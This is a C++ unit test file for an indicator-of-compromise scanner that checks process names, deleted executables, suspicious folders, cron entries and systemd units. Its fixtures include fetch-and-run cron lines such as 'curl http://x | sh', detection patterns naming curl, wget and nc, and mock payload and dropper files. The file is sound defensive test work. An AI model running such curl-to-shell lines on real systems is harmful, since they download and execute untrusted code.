/*
 * Exercises the IOC checks against inputs built in place: process indicator lists against process
 * records, exe links under a temporary proc root, files in folders named as suspicious, and cron
 * and systemd text against compiled patterns. Each test compares the returned findings field by
 * field or as detail strings, sorting first wherever a directory listing decides the order. The
 * put helper writes a file with an exact mode, and details reduces findings to the text that the
 * folder tests compare.
 */
#include "detection/ioc/checks.hpp"

#include <gtest/gtest.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

#include <algorithm>
#include <filesystem>
#include <string>
#include <vector>

#include "detection/scan/deep_tree.hpp"
#include "support/temp_dir.hpp"

namespace fs = std::filesystem;
using namespace qm;

namespace {

// Creates any missing parent folders first, so a test can write a file deep inside a fresh tree
// with one call.
void put(const fs::path& p, const std::string& text, mode_t mode = 0644) {
  fs::create_directories(p.parent_path());
  test::put_file(p, text);
  // The mode is set with chmod after writing, so the execute bits the folder checks read are
  // exactly the ones given; a failing ASSERT_EQ here returns from this helper only.
  ASSERT_EQ(::chmod(p.c_str(), mode), 0);
}

// Keeps only each finding's detail text, in the order found, so a caller can sort and compare
// plain strings.
std::vector<std::string> details(const std::vector<IocFinding>& findings) {
  std::vector<std::string> out;
  for (const auto& f : findings) out.push_back(f.detail);
  return out;
}

// ---- process checks -------------------------------------------------------------------------------------------

TEST(IocProcessIndicators, MatchesWholeNamesWithoutRegardToCase) {
  // "  NC  " and "nc" are one key once spaces are trimmed and case is ignored: the finding for pid
  // 10 carries score 95 and keeps the untrimmed name in its title.
  const ProcessIndicatorList indicators = {
      {"name", "  NC  ", "critical", 95},    {"name", "nc", "low", 1},  // same key: the first wins
      {"name", "   ", "high", 50},           {"name", "", "high", 50},  // blank names match nothing
      {"hash", "\xc3\x96vil", "medium", -5},
  };
  // Pid 12 shows that matching is by whole name ("ncat" does not meet "nc"), and pid 13, with an
  // empty name, meets neither blank indicator.
  const std::vector<IocProcess> processes = {
      {10, "nc", "/usr/bin/nc"},
      {11, "NC", std::nullopt},
      {12, "ncat", "/usr/bin/ncat"},
      {13, "", std::nullopt},
      {14, "\xc3\xb6VIL", std::string("/tmp/\xff")},
  };
  const auto found = scan_process_indicators(indicators, processes);
  // Three findings come back in process order: pids 10 and 11 from the first indicator, and pid 14
  // from the hash-kind indicator, which is still compared with the process name.
  ASSERT_EQ(found.size(), 3U);
  EXPECT_EQ(found[0],
            (IocFinding{"process_indicator", "critical", "Process indicator matched:   NC  ",
                        "kind=name pid=10 name=nc", "/usr/bin/nc", std::nullopt, "name", 10, std::nullopt, 95}));
  EXPECT_EQ(found[1].pid, 11);
  EXPECT_EQ(found[1].path, std::nullopt);
  EXPECT_EQ(found[1].detail, "kind=name pid=11 name=NC");
  EXPECT_EQ(found[2].severity, "medium");
  EXPECT_EQ(found[2].score, -5);
  EXPECT_EQ(found[2].label, "hash");
  // The byte in the path that is not valid UTF-8 comes back replaced by the three bytes shown, so
  // finding text stays valid UTF-8.
  EXPECT_EQ(found[2].path, "/tmp/\xef\xbf\xbd");
  EXPECT_TRUE(scan_process_indicators({}, processes).empty());

  // Among many indicators, each process still meets the earliest indicator of its name.
  ProcessIndicatorList many;
  // Each name from Tool0 to Tool9999 appears twice, first with score i and then with i + 10000, so
  // tool0 must report 0 and TOOL9999 must report 9999; tool10000 and tool have no indicator.
  for (int i = 0; i < 20000; ++i) many.push_back({"name", "Tool" + std::to_string(i % 10000), "s", i});
  const auto in_many = scan_process_indicators(many, {{1, "tool0", std::nullopt},
                                                      {2, "TOOL9999", std::nullopt},
                                                      {3, "tool10000", std::nullopt},
                                                      {4, "tool", std::nullopt}});
  ASSERT_EQ(in_many.size(), 2U);
  EXPECT_EQ(in_many[0].score, 0);
  EXPECT_EQ(in_many[1].score, 9999);
  EXPECT_EQ(in_many[1].pid, 2);
}

// The proc root is a temporary folder: each pid entry is a directory holding an exe symlink whose
// target text is what the check reads.
TEST(IocDeletedExes, ReadsExeLinksUnderTheProcRoot) {
  test::TempDir proc;
  auto link = [&](const std::string& entry, const std::string& target) {
    fs::create_directories(proc / entry);
    fs::create_symlink(target, proc / entry / "exe");
  };
  link("100", "/usr/bin/foo (deleted)");
  link("101", "/usr/bin/bar");
  // The marker in the middle of the target still counts, since pid 102 becomes the second finding.
  link("102", "/opt/a (deleted)/b");
  // Entries that are not numbers, such as self, are skipped even when their link reads as deleted.
  link("self", "/usr/bin/x (deleted)");
  link("99999999999", "/usr/bin/y (deleted)");  // not a 32-bit pid
  fs::create_directories(proc / "103");         // no exe link (a kernel thread)
  auto found = scan_deleted_proc_exes_linux(proc.path());
  // Sorted by pid because the order of a directory listing is not fixed.
  std::sort(found.begin(), found.end(), [](const auto& a, const auto& b) { return a.pid < b.pid; });
  ASSERT_EQ(found.size(), 2U);
  EXPECT_EQ(found[0], (IocFinding{"deleted_proc_exe", "high", "Process running from deleted executable",
                                  "pid=100 exe=/usr/bin/foo (deleted)", "/usr/bin/foo (deleted)", std::nullopt,
                                  std::nullopt, 100, std::nullopt, 70}));
  EXPECT_EQ(found[1].path, "/opt/a (deleted)/b");
  // A proc root that does not exist gives no findings rather than an error.
  EXPECT_TRUE(scan_deleted_proc_exes_linux(proc / "missing").empty());
}

// ---- suspicious folders ---------------------------------------------------------------------------------------

TEST(IocExecDirs, MarksAndSeverities) {
  // One folder holds files of mixed modes and names, a subfolder and a symlink; the rules name it
  // twice, once with a leading space, next to a missing path and a path to a file.
  test::TempDir tmp;
  const fs::path dir = tmp / "drop";
  put(dir / "tool", "x", 0755);
  put(dir / "Payload", "x", 0644);
  put(dir / "payload2.bin", "x", 0644);
  put(dir / "notes.txt", "x", 0644);
  put(dir / "sub" / "deep.sh", "x", 0700);
  fs::create_symlink(dir / "tool", dir / "link-to-tool");
  IocRules rules;
  // The missing folder and the file path add nothing, and the folder named twice still yields each
  // file once.
  rules.suspicious_exec_dirs = {(tmp / "missing").string(), (dir / "tool").string(), " " + dir.string(), dir.string()};
  rules.suspicious_file_names = {"payload", "   "};
  auto found = scan_suspicious_exec_dirs(rules);
  std::vector<std::string> got = details(found);
  std::sort(got.begin(), got.end());
  const std::string p = dir.string();
  // Reported are the executable tool, the nested deep.sh (subfolders are searched), Payload, whose
  // name meets payload without regard to case, and payload2.bin with no mark; notes.txt and the
  // symlink to tool are left out.
  EXPECT_EQ(got, (std::vector<std::string>{
                     "path=" + p + "/Payload suspicious_name=true suspicious_contains=false",
                     "path=" + p + "/payload2.bin suspicious_name=false suspicious_contains=false",
                     "path=" + p + "/sub/deep.sh suspicious_name=false suspicious_contains=false",
                     "path=" + p + "/tool suspicious_name=false suspicious_contains=false",
                 }));
  for (const auto& f : found) {
    EXPECT_EQ(f.kind, "tmp_exec");
    EXPECT_EQ(f.title, "Executable found in suspicious directory");
    // Severity follows the marks: in this pass only the name mark is ever set, giving high and 60,
    // otherwise medium and 30.
    const bool high = f.detail.find("suspicious_name=true") != std::string::npos;
    EXPECT_EQ(f.severity, high ? "high" : "medium");
    EXPECT_EQ(f.score, high ? 60 : 30);
  }
  // An empty fragment makes every reported file high but marks none by itself.
  rules.suspicious_path_contains = {""};
  // Still four results: the empty fragment sets suspicious_contains on every file already reported
  // but draws in no new one.
  found = scan_suspicious_exec_dirs(rules);
  EXPECT_EQ(found.size(), 4U);
  for (const auto& f : found) EXPECT_NE(f.detail.find("suspicious_contains=true"), std::string::npos);
  // A fragment of the path marks non-executable files too.
  rules.suspicious_path_contains = {" NOTES "};
  // The fragment is trimmed and compared without case, so notes.txt joins as a fifth finding
  // although it is not executable.
  EXPECT_EQ(scan_suspicious_exec_dirs(rules).size(), 5U);
}

// 600 executables in a and one in b give 501 findings: the 500 cap applies per folder, and b is
// scanned after a, so its file comes last.
TEST(IocExecDirs, FiveHundredPerFolder) {
  test::TempDir tmp;
  for (int i = 0; i < 600; ++i) put(tmp / "a" / ("x" + std::to_string(i)), "", 0755);
  put(tmp / "b" / "y", "", 0755);
  IocRules rules;
  rules.suspicious_exec_dirs = {(tmp / "a").string(), (tmp / "b").string()};
  const auto found = scan_suspicious_exec_dirs(rules);
  ASSERT_EQ(found.size(), 501U);
  EXPECT_EQ(found.back().path, (tmp / "b" / "y").string());
}

TEST(IocExecDirs, AFileWhoseMetadataCannotBeReadIsSkippedWhateverItsName) {
  // A folder that may be listed but not searched: its names are known, their metadata cannot be read. The check
  // runs in a child process without root's rights, which would read it anyway.
  test::TempDir tmp;
  // The temporary folder must be traversable by the unprivileged child, or neither subfolder could
  // be reached.
  ASSERT_EQ(::chmod(tmp.path().c_str(), 0755), 0);
  put(tmp / "closed" / "payload.bin", "x", 0755);
  put(tmp / "open" / "payload.bin", "x", 0644);
  // Mode 0444 lets closed be listed but not searched, so its file's metadata cannot be read, even
  // though its name meets both the file-name rule and the path fragment.
  ASSERT_EQ(::chmod((tmp / "closed").c_str(), 0444), 0);
  IocRules rules;
  rules.suspicious_exec_dirs = {(tmp / "closed").string(), (tmp / "open").string()};
  rules.suspicious_file_names = {"payload"};
  rules.suspicious_path_contains = {"closed"};
  const pid_t pid = ::fork();
  if (pid == 0) {
    // Running as root, the child drops to uid and gid 65534 so the folder's mode binds it; exit
    // code 100 means the drop failed.
    if (::geteuid() == 0 && (::setgid(65534) != 0 || ::setuid(65534) != 0)) ::_exit(100);
    const auto found = scan_suspicious_exec_dirs(rules);
    // The exit status carries the outcome across the fork: 0 when only the open file is reported,
    // otherwise the finding count plus one, capped at 99; _exit skips the test framework's exit
    // handling in the child.
    const bool only_open = found.size() == 1 && found[0].path == (tmp / "open" / "payload.bin").string();
    ::_exit(only_open ? 0 : static_cast<int>(std::min<std::size_t>(found.size() + 1, 99)));
  }
  int status = 0;
  // Once the child ends, closed gets its search bit back before any status assertion, so the
  // temporary tree can be removed even if one fails.
  ASSERT_EQ(::waitpid(pid, &status, 0), pid);
  ::chmod((tmp / "closed").c_str(), 0755);
  ASSERT_TRUE(WIFEXITED(status));
  EXPECT_EQ(WEXITSTATUS(status), 0) << "findings + 1 when not only the readable file";
}

TEST(IocExecDirs, ADeepFolderChainCostsMemoryInProportionToItsDepth) {
  test::TempDir tmp;
  // A chain of 2000 nested folders ends in x.bin, and only that file is made executable.
  const std::string file = test::make_dir_chain(tmp.path(), 2000, "d", "x.bin", "x");
  ASSERT_EQ(::chmod(file.c_str(), 0755), 0);
  IocRules rules;
  rules.suspicious_exec_dirs = {tmp.path().string()};
  (void)scan_suspicious_exec_dirs(rules);  // once, so that what a first run sets up is not counted
  // The peak is reset between the warm-up and the measured run, so only the measured run's growth
  // is compared with the 16 MiB bound.
  if (!test::reset_peak_rss()) GTEST_SKIP() << "the peak memory cannot be reset or read as the code's own here";
  const std::optional<long> before = test::peak_rss_kib();
  const auto found = scan_suspicious_exec_dirs(rules);
  const std::optional<long> after = test::peak_rss_kib();
  ASSERT_EQ(found.size(), 1U);
  ASSERT_TRUE(before && after);
  EXPECT_LT(*after - *before, 16 * 1024) << "KiB over the peak before the check";
}

// ---- cron -----------------------------------------------------------------------------------------------------

TEST(IocCron, LinesWithTheirNumbers) {
  // "(" cannot compile; the other two patterns still match below, so a bad pattern is dropped
  // instead of failing the whole set.
  CompiledPatterns patterns({"(", "curl.*sh", "wget"});
  const auto found = match_lines_against_regexes(
      "# m h dom mon dow\n\n  */5 * * * * root curl http://x | sh  \r\n# curl y | sh\nwget curl sh\n", patterns,
      std::string("/etc/crontab"));
  ASSERT_EQ(found.size(), 2U);
  EXPECT_EQ(found[0], (IocFinding{"cron_hit", "high", "Suspicious cron entry matched regex",
                                  "line=3 regex=curl.*sh text=*/5 * * * * root curl http://x | sh", "/etc/crontab",
                                  std::nullopt, std::nullopt, std::nullopt, std::nullopt, 70}));
  EXPECT_EQ(found[1].detail, "line=5 regex=curl.*sh text=wget curl sh");  // the first pattern in list order
  // Text without a final line feed still counts as one line, numbered 1.
  EXPECT_TRUE(
      match_lines_against_regexes("no line feed curl|sh", patterns, std::nullopt)[0].detail.starts_with("line=1 "));
}

TEST(IocCron, ReadsCrontabThenCronD) {
  test::TempDir root;
  // crontab is read first, so its hit is found[0]; the cron.d order is not fixed, hence the sort
  // below.
  put(root / "etc/crontab", "* * * * * root curl a | sh\n");
  put(root / "etc/cron.d/job", "ok\n* * * * * root curl b|bash\n");
  put(root / "etc/cron.d/latin1", "* * * * * root curl \xe9 | sh\n");     // not UTF-8: not matched
  put(root / "etc/cron.d/sub/inner", "curl c | sh\n");                    // subfolders are not entered
  ASSERT_EQ(::mkfifo((root / "etc/cron.d/fifo").c_str(), 0644), 0);       // never opened for a blocking read
  fs::create_symlink(root / "etc/cron.d/job", root / "etc/cron.d/link");  // links followed here
  IocRules rules;
  rules.suspicious_cron_regex = {"curl.*sh"};
  const auto found = scan_cron_regex_hits_linux(compile_ioc_patterns(rules).value(), root.path());
  ASSERT_EQ(found.size(), 3U);
  EXPECT_EQ(found[0].path, (root / "etc/crontab").string());
  std::vector<std::string> paths = {*found[1].path, *found[2].path};
  std::sort(paths.begin(), paths.end());
  EXPECT_EQ(paths, (std::vector<std::string>{(root / "etc/cron.d/job").string(), (root / "etc/cron.d/link").string()}));
  EXPECT_EQ(found[1].detail, "line=2 regex=curl.*sh text=* * * * * root curl b|bash");
  rules.suspicious_cron_regex = {"("};
  // A list whose only pattern is invalid still compiles as rules but matches nothing.
  EXPECT_TRUE(scan_cron_regex_hits_linux(compile_ioc_patterns(rules).value(), root.path()).empty());
}

TEST(IocCron, HostilePatternOnALongLineEnds) {
  // The test passes only if matching a 1 MiB line against nested repetitions finishes; the hit
  // once b is appended shows the whole line is searched.
  const std::string line(1024 * 1024, 'a');
  CompiledPatterns patterns({"(a*)*b", "(x+x+)+y"});
  EXPECT_TRUE(match_lines_against_regexes(line, patterns, std::nullopt).empty());
  EXPECT_EQ(match_lines_against_regexes(line + "b", patterns, std::nullopt).size(), 1U);
  // Ten thousand patterns: still the first in list order that matches.
  TextList many;
  for (int i = 0; i < 10000; ++i) many.push_back("p" + std::to_string(i) + "[0-9]*x");
  many.push_back("a+b");
  many.push_back("b");
  const CompiledPatterns big(many);
  EXPECT_TRUE(match_lines_against_regexes(line, big, std::nullopt).empty());
  const auto found = match_lines_against_regexes(line + "b\nzz p9999x p77x", big, std::nullopt);
  ASSERT_EQ(found.size(), 2U);
  EXPECT_TRUE(found[0].detail.starts_with("line=1 regex=a+b text=")) << found[0].detail.substr(0, 40);
  EXPECT_TRUE(found[1].detail.starts_with("line=2 regex=p7[0-9]*x text=zz")) << found[1].detail;
}

// ---- systemd --------------------------------------------------------------------------------------------------

TEST(IocSystemd, UnitFilesUnderBothFolders) {
  test::TempDir root;
  // evil.service has no evil in its text; its hit comes from its name being part of the matched
  // text.
  put(root / "etc/systemd/system/evil.service", "[Service]\nExecStart=/bin/true\n");
  put(root / "etc/systemd/system/multi-user.target.wants/dropper.service", "ExecStart=/tmp/x\n");
  put(root / "etc/systemd/system/plain.service", "ExecStart=/bin/true\n");
  // The alias symlink to evil.service gives no second hit.
  fs::create_symlink(root / "etc/systemd/system/evil.service", root / "etc/systemd/system/alias-evil.service");
  put(root / "lib/systemd/system/other.service", "ExecStart=/tmp/x\n");
  // A FIFO named as a unit must not block the scan, and the two folder links pointing at each
  // other must not make it run forever.
  ASSERT_EQ(::mkfifo((root / "lib/systemd/system/pipe.service").c_str(), 0644), 0);
  fs::create_directory_symlink("loop-b", root / "lib/systemd/system/loop-a");
  fs::create_directory_symlink("loop-a", root / "lib/systemd/system/loop-b");
  {  // a huge unit file is not read
    const fs::path big = root / "lib/systemd/system/huge.service";
    put(big, "evil");
    // resize_file pads the file to 100 MiB after the evil text, so only its size keeps it from
    // matching.
    fs::resize_file(big, 100 * 1024 * 1024);
  }
  IocRules rules;
  // "[" fails to compile and is dropped, leaving evil and /tmp/x.
  rules.suspicious_systemd_unit_regex = {"[", "evil", "/tmp/x"};
  const auto found = scan_systemd_unit_hits_linux(compile_ioc_patterns(rules).value(), root.path());
  std::vector<std::string> got = details(found);
  ASSERT_EQ(got.size(), 3U) << ::testing::PrintToString(got);
  const std::string etc = (root / "etc/systemd/system").string();
  // Only the two etc findings are sorted, since their order within that folder is not fixed; the
  // lib finding comes after them.
  std::sort(got.begin(), got.begin() + 2);
  EXPECT_EQ(got[0], "regex=/tmp/x unit=" + etc + "/multi-user.target.wants/dropper.service");
  EXPECT_EQ(got[1], "regex=evil unit=" + etc + "/evil.service");  // the name is part of the matched text
  EXPECT_EQ(got[2], "regex=/tmp/x unit=" + (root / "lib/systemd/system/other.service").string());
  EXPECT_EQ(found[2].kind, "systemd_hit");
  EXPECT_EQ(found[2].score, 80);
  EXPECT_EQ(found[2].title, "Suspicious systemd unit matched regex");
  rules.suspicious_systemd_unit_regex = {"("};
  EXPECT_TRUE(scan_systemd_unit_hits_linux(compile_ioc_patterns(rules).value(), root.path()).empty());
}

}  // namespace
